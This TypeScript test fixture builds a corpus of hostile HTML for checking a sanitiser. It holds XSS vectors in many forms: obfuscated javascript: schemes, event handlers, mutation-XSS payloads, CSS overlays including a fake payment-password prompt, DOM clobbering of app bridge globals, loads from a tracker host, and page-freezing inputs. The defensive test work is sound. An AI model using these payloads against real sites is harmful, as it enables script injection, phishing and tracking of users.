/**
 * Hostile server HTML, written for this project from the published classes of attacks on HTML
 * sanitisers: scripts and event handlers, link schemes spelled with entities and whitespace,
 * mutations through `math`, `svg`, `noscript`, `template` and raw-text elements, CSS inside the
 * properties the sanitiser keeps, clobbering of named globals, SVG and MathML links and `url()`,
 * pictures and other loads from another host, and texts built to stall the page.
 *
 * Each vector's script calls `__hit(id)` (its own window's, or its parent's from a frame), so that
 * a detector can tell which one ran. Other hosts
 * are `*.example` names, which the test browsers never resolve.
 */

export type VectorClass =
  'script' | 'handler' | 'scheme' | 'mutation' | 'css' | 'clobber' | 'svg-math' | 'remote' | 'freeze';

export interface HostileVector {
  id: number;
  kind: VectorClass;
  html: string;
}

/** Another host: a request to it tells that host who read the text. */
export const OTHER_HOST = 'https://tracker.example';

/** Globals the app and its toolkit read by name, which a named element must never shadow. */
export const CLOBBER_TARGETS = [
  'androidBridge',
  'webkit',
  'Capacitor',
  'CapacitorCustomPlatform',
  '__hit',
  'cookie',
  'body',
  'forms',
  'defaultView',
  'currentScript',
];

/** The call a vector's script makes: no quotes, so that it fits in any attribute. */
const call = (id: number) => `(self.__hit||parent.__hit||top.__hit)(${id})`;

const decimal = (text: string) => [...text].map((c) => `&#${c.codePointAt(0)};`).join('');
const paddedDecimal = (text: string) => [...text].map((c) => `&#${String(c.codePointAt(0)).padStart(7, '0')}`).join('');
const hex = (text: string) => [...text].map((c) => `&#x${c.codePointAt(0)!.toString(16)};`).join('');
const base64 = (text: string) => btoa(text);

/** Ways of writing the "javascript:" scheme that browsers still read as it. */
const SCHEMES: ((js: string) => string)[] = [
  (js) => `javascript:${js}`,
  (js) => `JaVaScRiPt:${js}`,
  (js) => ` javascript:${js}`,
  (js) => `\tjavascript:${js}`,
  (js) => `java\tscript:${js}`,
  (js) => `java&#x09;script:${js}`,
  (js) => `java&#10;script:${js}`,
  (js) => `java&#13;script:${js}`,
  (js) => `&#106;avascript:${js}`,
  (js) => `${hex('javascript:')}${js}`,
  (js) => `${paddedDecimal('javascript:')}${js}`,
  (js) => `javascript&colon;${js}`,
  (js) => `jav&Tab;ascript:${js}`,
  (js) => `\u0001javascript:${js}`,
  (js) => `javascript://%0a${js}`,
  (js) => `${decimal('javascript')}:${js}`,
  (js) => `data:text/html,<script>${js}</script>`,
  (js) => `data:text/html;base64,${base64(`<script>${js}</script>`)}`,
  (js) => `DATA:text/html,<svg onload=${js}>`,
  (js) => `data:image/svg+xml,<svg xmlns='http://www.w3.org/2000/svg' onload='${js}'/>`,
  () => 'vbscript:msgbox(1)',
];

/** Places where an address is followed, framed, submitted or loaded. */
const ADDRESS_HOLDERS: ((url: string) => string)[] = [
  (u) => `<a href="${u}">a</a>`,
  (u) => `<a xlink:href="${u}">a</a>`,
  (u) => `<svg><a href="${u}"><text y="20">a</text></a></svg>`,
  (u) => `<svg><a xlink:href="${u}"><text y="20">a</text></a></svg>`,
  (u) => `<math href="${u}"><mi>a</mi></math>`,
  (u) => `<math><mi xlink:href="${u}">a</mi></math>`,
  (u) => `<map name="m"><area href="${u}" shape="rect" coords="0,0,99,99"></map><img usemap="#m" src="/x.png">`,
  (u) => `<form action="${u}"><button>a</button></form>`,
  (u) => `<button formaction="${u}">a</button>`,
  (u) => `<iframe src="${u}"></iframe>`,
  (u) => `<object data="${u}"></object>`,
  (u) => `<embed src="${u}">`,
  (u) => `<svg><use href="${u}#x"/></svg>`,
  (u) => `<svg><animate attributeName="href" values="${u}"/><a><text y="20">a</text></a></svg>`,
];

/** Elements and the handlers they fire by themselves or at the first touch. */
const HANDLER_TAGS = [
  'img src="/missing.png"',
  'svg',
  'body',
  'div',
  'details open',
  'video src="/missing.mp4"',
  'input autofocus',
  'textarea autofocus',
  'iframe',
  'a href="#"',
  'math',
  'xss',
];
const HANDLERS = [
  'onerror',
  'onload',
  'onclick',
  'onmouseover',
  'onfocus',
  'onanimationstart',
  'ontoggle',
  'onbegin',
  'onpointerdown',
  'onbeforetoggle',
  'onauxclick',
  'onfocusin',
];

/** The sanitiser's kept style properties, each asked to do more than colour text. */
const CSS_VECTORS = [
  'position:fixed;inset:0;z-index:2147483647;background:red',
  'color:red;position:fixed;top:0;left:0;width:100vw;height:100vh',
  'color:red!important;position:absolute!important;top:-500px',
  'pos\\ition:fixed;top:0;left:0;width:100vw;height:100vh;background:red',
  '\\000070osition:fixed;inset:0;background:red',
  'color:expression(alert(1))',
  `background-color:url(${OTHER_HOST}/css.png)`,
  `background-color:red;background-image:url(${OTHER_HOST}/css.png)`,
  `color:red;background:url(${OTHER_HOST}/css.png)`,
  `text-decoration:url(${OTHER_HOST}/css.png)`,
  `color:image-set("${OTHER_HOST}/css.png" 1x)`,
  'color:var(--adm-color-primary);inset:0',
  'color:attr(title);margin-top:-9999px',
  'font-weight:bold;transform:translateY(-500px) scale(40)',
  'text-align:center;translate:0 -500px',
  'color:red;z-index:99999;position:relative;top:-300px',
  'color:red; /* */ position:fixed; inset:0',
  'color:red;}*{position:fixed;inset:0',
  'color:red;behavior:url(x.htc)',
  '-moz-binding:url(x.xml#x);color:red',
  'color:red;content:url(https://tracker.example/c.png)',
  'color:red;mask:url(https://tracker.example/m.svg)',
  'color:red;cursor:url(https://tracker.example/c.cur),auto',
  'color:red;list-style:url(https://tracker.example/l.png)',
  'color:red;border-image:url(https://tracker.example/b.png) 30',
  'color:red;filter:url(https://tracker.example/f.svg#f)',
  'color:red;clip-path:url(https://tracker.example/c.svg#c)',
  'color:red;margin:-9999px;padding:9999px',
  'color:red;outline:9999px solid red',
  'color:red;box-shadow:0 0 0 9999px red',
];

/** SVG and MathML presentation attributes and elements that load or link. */
const SVG_URL_ATTRIBUTES = [
  'fill',
  'stroke',
  'mask',
  'clip-path',
  'marker-start',
  'marker-mid',
  'marker-end',
  'filter',
];
const URL_SPELLINGS = [
  `url(${OTHER_HOST}/p.svg#a)`,
  `URL( "${OTHER_HOST}/p.svg#a" )`,
  `url('//tracker.example/p.svg#a')`,
  `\\75 rl(${OTHER_HOST}/p.svg#a)`,
  `url(${OTHER_HOST}/p.svg#a) red`,
];

/** Builds the whole corpus; ids are stable for a given version of this file. */
export function hostileHtmlCorpus(): HostileVector[] {
  const vectors: HostileVector[] = [];
  const add = (kind: VectorClass, build: (js: string, id: number) => string) => {
    const id = vectors.length + 1;
    vectors.push({ id, kind, html: build(call(id), id) });
  };

  // Scripts in every spelling and container.
  const scripts: ((js: string) => string)[] = [
    (js) => `<script>${js}</script>`,
    (js) => `<SCRIPT>${js}</SCRIPT>`,
    (js) => `<script type="module">${js}</script>`,
    (js) => `<script src="data:text/javascript,${encodeURIComponent(js)}"></script>`,
    () => `<script src="${OTHER_HOST}/x.js"></script>`,
    (js) => `<scr<script>ipt>${js}</scr</script>ipt>`,
    (js) => `<script/xss>${js}</script>`,
    (js) => `<<script>${js}//<</script>`,
    (js) => `<script\f>${js}</script>`,
    (js) => `<svg><script>${js}</script></svg>`,
    (js) => `<svg><script href="data:,${js}"/></svg>`,
    (js) => `<svg><script xlink:href="data:,${js}"></script></svg>`,
    (js) => `<math><script>${js}</script></math>`,
    (js) => `<script>${js}</script`,
    (js) => `<noscript><script>${js}</script></noscript>`,
    (js) => `<template><script>${js}</script></template>`,
    (js) => `<iframe srcdoc="<script>${js}</script>"></iframe>`,
    (js) => `<iframe srcdoc="&lt;img src=x onerror=${js}&gt;"></iframe>`,
    (js) => `<object data="data:text/html,<script>${js}</script>"></object>`,
    (js) => `<embed src="data:text/html;base64,${base64(`<script>${js}</script>`)}">`,
    (js) => `<base href="javascript:${js}//"><a href="x">a</a>`,
    (js) => `<meta http-equiv="refresh" content="0;url=javascript:${js}">`,
    (js) => `<link rel="import" href="data:text/html,<script>${js}</script>">`,
    (js) => `<style>@import 'data:text/css,*{x:y}';</style><script>${js}</script>`,
    (js) => `<isindex action="javascript:${js}" type="image">`,
    (js) => `<frameset onload=${js}>`,
    (js) => `<svg><set attributeName="onmouseover" to="${js}"/></svg>`,
    (js) => `<svg><animate onbegin=${js} attributeName="x" dur="1s"/></svg>`,
    (js) => `<svg><handler xmlns:ev="http://www.w3.org/2001/xml-events" ev:event="load">${js}</handler></svg>`,
    (js) => `<div data-x="</div><script>${js}</script>">x</div>`,
  ];
  for (const build of scripts) add('script', build);

  // Event handlers on elements that fire them by themselves or at a touch, and their spellings.
  for (const tag of HANDLER_TAGS) {
    for (const handler of HANDLERS) add('handler', (js) => `<${tag} ${handler}=${js}>h</${tag.split(' ')[0]}>`);
  }
  const handlerSpellings: ((js: string) => string)[] = [
    (js) => `<img/src="/missing.png"/onerror=${js}>`,
    (js) => `<img src="/missing.png" OnErRoR=${js}>`,
    (js) => `<img src="/missing.png" onerror="${decimal(js)}">`,
    (js) => `<img src="/missing.png" onerror="${hex(js)}">`,
    (js) => `<img src="/missing.png" onerror\n=${js}>`,
    (js) => `<img src="/missing.png" onerror="javascript:${js}">`,
    (js) => `<img src=\`/missing.png\`onerror=${js}>`,
    (js) => `<img src="/missing.png"onerror=${js}>`,
    (js) => `<img """><script>${js}</script>">`,
    (js) => `<img src="/missing.png" onerror=eval(atob('${base64(js)}'))>`,
    (js) => `<svg onload=${js}//`,
    (js) => `<svg/onload=${js}>`,
    (js) => `<body onpageshow=${js}>`,
    (js) => `<input onfocus=${js} autofocus>`,
    (js) => `<select onfocus=${js} autofocus></select>`,
    (js) => `<keygen onfocus=${js} autofocus>`,
    (js) => `<marquee onstart=${js}>m</marquee>`,
    (js) => `<audio src="/missing.mp3" onerror=${js}></audio>`,
    (js) => `<video><source onerror=${js}></video>`,
    (js) => `<details ontoggle=${js} open>d</details>`,
    (js) => `<div popover id="p" onbeforetoggle=${js}>p</div><button popovertarget="p">b</button>`,
    (js) => `<style onload=${js}></style>`,
    (js) => `<link rel="stylesheet" href="/missing.css" onerror=${js}>`,
    (js) => `<object data="/missing" onerror=${js}></object>`,
  ];
  for (const build of handlerSpellings) add('handler', build);

  // Link schemes in every place an address can sit.
  for (const holder of ADDRESS_HOLDERS) {
    for (const scheme of SCHEMES) add('scheme', (js) => holder(scheme(js)));
  }

  // Mutations: markup that parses one way in the sanitiser and another once serialised and shown.
  const mutations: ((js: string) => string)[] = [
    (js) => `<math><mtext><table><mglyph><style><img src="/missing.png" onerror=${js}>`,
    (js) =>
      `<math><mtext><table><mglyph><style><!--</style><img title="--&gt;&lt;/mglyph&gt;&lt;img src=1 onerror=${js}&gt;">`,
    (js) => `<svg></p><style><a id="</style><img src=1 onerror=${js}>">`,
    (js) => `<svg><p><style><a id="</style><img src=1 onerror=${js}>">`,
    (js) => `<noscript><p title="</noscript><img src=x onerror=${js}>">`,
    (js) => `<template><style></template><img src=x onerror=${js}></style>`,
    (js) => `<form><math><mtext></form><form><mglyph><style></math><img src onerror=${js}>`,
    (js) => `<math><mi><style><img src=x onerror=${js}></style></mi></math>`,
    (js) => `<svg><style><img src=x onerror=${js}></style></svg>`,
    (js) => `<svg><style>&lt;img src=x onerror=${js}&gt;</style></svg>`,
    (js) => `<select><template><style><!--</style><a rel="--></select><img src onerror=${js}>">`,
    (js) => `<xmp><p title="</xmp><img src=x onerror=${js}>">`,
    (js) => `<noembed><p title="</noembed><img src=x onerror=${js}>">`,
    (js) => `<noframes><p title="</noframes><img src=x onerror=${js}>">`,
    (js) => `<textarea><p title="</textarea><img src=x onerror=${js}>">`,
    (js) => `<title><p title="</title><img src=x onerror=${js}>">`,
    (js) => `<iframe><p title="</iframe><img src=x onerror=${js}>">`,
    (js) => `<!--><img src=x onerror=${js}>-->`,
    (js) => `<!--!><img src=x onerror=${js}>-->`,
    (js) => `<![CDATA[><img src=x onerror=${js}>]]>`,
    (js) => `<?xml-stylesheet ><img src=x onerror=${js}>?>`,
    (js) => `<svg><desc><![CDATA[</desc><img src=x onerror=${js}>]]></desc></svg>`,
    (js) => `<svg><foreignObject><img src=x onerror=${js}></foreignObject></svg>`,
    (js) => `<math><annotation-xml encoding="text/html"><img src=x onerror=${js}></annotation-xml></math>`,
    (js) =>
      `<math><annotation-xml encoding="text/html"><style><img src=x onerror=${js}></style></annotation-xml></math>`,
    (js) => `<svg><title><style><img src=x onerror=${js}></style></title></svg>`,
    (js) => `<table><td><math><mi><style><img src=x onerror=${js}></style></mi></math></td></table>`,
    (js) => `<a href="x"><table><a title="</a><img src=x onerror=${js}>"></table>`,
    (js) => `<p><svg><font color><img src=x onerror=${js}>`,
    (js) => `<svg><font face><img src=x onerror=${js}></svg>`,
    (js) => `<math><mglyph><svg><mtext><textarea><path id="</textarea><img onerror=${js} src=1>">`,
    (js) => `<listing>&lt;img src=x onerror=${js}&gt;</listing>`,
    (js) => `<plaintext><img src=x onerror=${js}>`,
    (js) => `<img src="x\`<script>${js}</script>"\`>`,
    (js) => `<div id="x"></div><template id="t"><img src=x onerror=${js}></template>`,
  ];
  for (const build of mutations) add('mutation', build);

  // CSS inside the kept properties, on the elements that would cover the app.
  for (const style of CSS_VECTORS) {
    add('css', () => `<div style="${style.replace(/"/g, '&quot;')}">请重新输入支付密码</div>`);
    add('css', () => `<p><span style="${style.replace(/"/g, '&quot;')}">覆盖</span></p>`);
  }
  add('css', () => `<style>*{position:fixed;inset:0;background:red}</style>x`);
  add('css', () => `<div class="adm-mask" style="color:red">x</div>`);
  add('css', () => `<dialog open>请重新输入支付密码</dialog>`);
  add('css', () => `<div popover="manual" open>x</div>`);

  // Clobbering: named properties of window and document.
  for (const name of CLOBBER_TARGETS) {
    add('clobber', () => `<img name="${name}" src="/x.png">`);
    add('clobber', () => `<a id="${name}" href="https://h5.example/">a</a>`);
    add('clobber', () => `<form name="${name}"><input name="attributes"></form>`);
    add('clobber', () => `<embed name="${name}"><object name="${name}"></object>`);
  }
  add('clobber', () => `<a id="x"></a><a id="x" name="y" href="javascript:void(0)">a</a>`);
  add('clobber', () => `<svg><a id="androidBridge"><text>a</text></a></svg>`);

  // SVG and MathML: presentation attributes, references and elements that load.
  for (const attribute of SVG_URL_ATTRIBUTES) {
    for (const url of URL_SPELLINGS)
      add('svg-math', () => `<svg><rect width="9" height="9" ${attribute}="${url}"/></svg>`);
  }
  const svgLoads = [
    `<svg><image href="${OTHER_HOST}/i.png" width="9" height="9"/></svg>`,
    `<svg><image xlink:href="${OTHER_HOST}/i.png" width="9" height="9"/></svg>`,
    `<svg><use href="${OTHER_HOST}/u.svg#u"/></svg>`,
    `<svg><use xlink:href="${OTHER_HOST}/u.svg#u"/></svg>`,
    `<svg><filter id="f"><feImage href="${OTHER_HOST}/f.png"/></filter><rect filter="url(#f)"/></svg>`,
    `<svg><pattern id="p" href="${OTHER_HOST}/p.svg#p"/></svg>`,
    `<svg><linearGradient id="g" href="${OTHER_HOST}/g.svg#g"/></svg>`,
    `<svg><textPath href="${OTHER_HOST}/t.svg#t">t</textPath></svg>`,
    `<svg><style>rect{fill:url(${OTHER_HOST}/s.svg#s)}</style><rect/></svg>`,
    `<svg><rect style="fill:url(${OTHER_HOST}/s.svg#s)"/></svg>`,
    `<svg><font-face-uri href="${OTHER_HOST}/f.svg"/></svg>`,
    `<svg><cursor href="${OTHER_HOST}/c.png"/></svg>`,
    `<math><maction actiontype="statusline" xlink:href="${OTHER_HOST}/">m</maction></math>`,
    `<math><mglyph src="${OTHER_HOST}/g.png"/></math>`,
    `<math><mi style="background-color:url(${OTHER_HOST}/m.png)">m</mi></math>`,
  ];
  for (const html of svgLoads) add('svg-math', () => html);
  add('svg-math', () => `<svg><rect fill="url(#own)" stroke="url('#own')" width="9" height="9"/></svg>`);

  // Loads from another host outside SVG.
  const remote = [
    `<img src="${OTHER_HOST}/pixel.gif">`,
    `<img src="//tracker.example/pixel.gif">`,
    `<img src="/x.png" srcset="${OTHER_HOST}/pixel.gif 2x">`,
    `<picture><source srcset="${OTHER_HOST}/pixel.gif"><img src="/x.png"></picture>`,
    `<video poster="${OTHER_HOST}/poster.png"></video>`,
    `<audio src="${OTHER_HOST}/a.mp3" autoplay></audio>`,
    `<input type="image" src="${OTHER_HOST}/i.png">`,
    `<body background="${OTHER_HOST}/b.png">`,
    `<table background="${OTHER_HOST}/t.png"><tr><td>t</td></tr></table>`,
    `<link rel="prefetch" href="${OTHER_HOST}/p">`,
    `<link rel="stylesheet" href="${OTHER_HOST}/s.css">`,
    `<style>@import url(${OTHER_HOST}/i.css);</style>`,
    `<a href="https://h5.example/" ping="${OTHER_HOST}/ping">a</a>`,
    `<img src="${OTHER_HOST}/lazy.gif" loading="lazy">`,
    `<img src="&#104;ttps://tracker.example/e.gif">`,
    `<img src=" https://tracker.example/s.gif">`,
    `<img src="https:\\\\tracker.example\\b.gif">`,
    `<img src="/x.png" style="background-color:url(${OTHER_HOST}/b.png)">`,
    `<track src="${OTHER_HOST}/t.vtt">`,
    `<div style="color:red;background:url(${OTHER_HOST}/b.png)">x</div>`,
  ];
  for (const html of remote) add('remote', () => html);

  // Texts built to stall the page.
  add('freeze', () => `<p>${'a'.repeat(200_000)}</p>`);
  add('freeze', () => `${'<b>'.repeat(5_000)}x${'</b>'.repeat(5_000)}`);
  add('freeze', () => `${'<div>'.repeat(2_000)}x`);
  add('freeze', () => `<p title="${'x'.repeat(100_000)}">t</p>`);
  add('freeze', () => `${'<table><tr><td>'.repeat(500)}x`);
  add('freeze', () => `${'<svg><g>'.repeat(1_000)}x`);
  add('freeze', () => '<p>' + '&#x202E;a'.repeat(20_000) + '</p>');
  return vectors;
}
